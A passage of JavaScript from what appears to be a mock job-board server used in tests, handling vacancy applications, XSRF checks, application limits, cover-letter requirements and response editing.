              status,
              page(
                'Отклик',
                error === 'negotiations-limit-exceeded'
                  ? `<div>${esc(text)}</div>`
                  : `<div data-qa="vacancy-response-error-notification">${esc(text)}</div>`,
              ),
            );
      if (!signed_in) return refuse(403, 'unauthorized', 'Войдите на сайт');
      const token = body.get('_xsrf') ?? req.headers['x-xsrftoken'];
      if (!cookies._xsrf || token !== cookies._xsrf) {
        return refuse(403, 'xsrf', 'Страница устарела, обновите её');
      }
      const v = this.vacancy(body.get('vacancy_id') ?? '');
      if (!v) return refuse(404, 'not_found', 'Вакансия не найдена');
      if (this.mode.limit_after !== null && this.applications.length >= this.mode.limit_after) {
        return refuse(200, 'negotiations-limit-exceeded', LIMIT_TEXT);
      }
      if (body.has('task_1') && (body.get('task_1') ?? '').trim() === '') {
        return refuse(200, 'test-required', 'Ответьте на вопросы работодателя');
      }
      const letter = body.get('letter') ?? '';
      const one_click = (v.flow ?? 'page') === 'one_click' && letter === '';
      if (v.letter_required === true && !one_click && letter.trim() === '') {
        return refuse(200, 'letter-required', 'Для этой вакансии нужно сопроводительное письмо');
      }
      const a = this.take(v, body.get('resume_hash') ?? '', letter);
      return ajax
        ? json(200, { success: true, topic_id: a.topic_id })
        : redirect(`/vacancy/${v.id}`);
    }

    if (path === '/applicant/vacancy_response/edit_ajax' && req.method === 'POST') {
      const body = new URLSearchParams(await read_body(req));
      const a = this.applications.find((x) => x.topic_id === body.get('topicId'));
      if (!signed_in || !a) return json(404, { error: 'not_found' });
      if (!a.editable) return json(403, { error: 'notEditable' });
      a.letter = body.get('text') ?? '';
      a.editable = false;
      return json(200, { success: true });
    }

    if (path === '/applicant/negotiations') {
      // This page sends a signed-out visitor to the sign-in page.
      if (!signed_in) return redirect(`/account/login?backurl=${back}`);
      return html(200, this.negotiations_page(url));
    }
    return html(404, page('Нет страницы', 'Нет такой страницы'));
  }

  html_only(res, status, body) {
    res.writeHead(status, { 'Content-Type': 'text/html; charset=utf-8' });
    res.end(body);
  }

  /**
   * A response taken by the board.
   * @param {FakeVacancy} v
   * @param {string} resume_hash
   * @param {string} letter
   */
  take(v, resume_hash, letter) {
    const a = {
      vacancy_id: v.id,
      resume_hash,
      letter,
      via: v.flow ?? 'page',
      topic_id: `t${this.applications.length + 1}`,
      editable: (v.flow ?? 'page') === 'one_click' && letter === '',
    };
    this.applications.push(a);
    return a;
  }
}
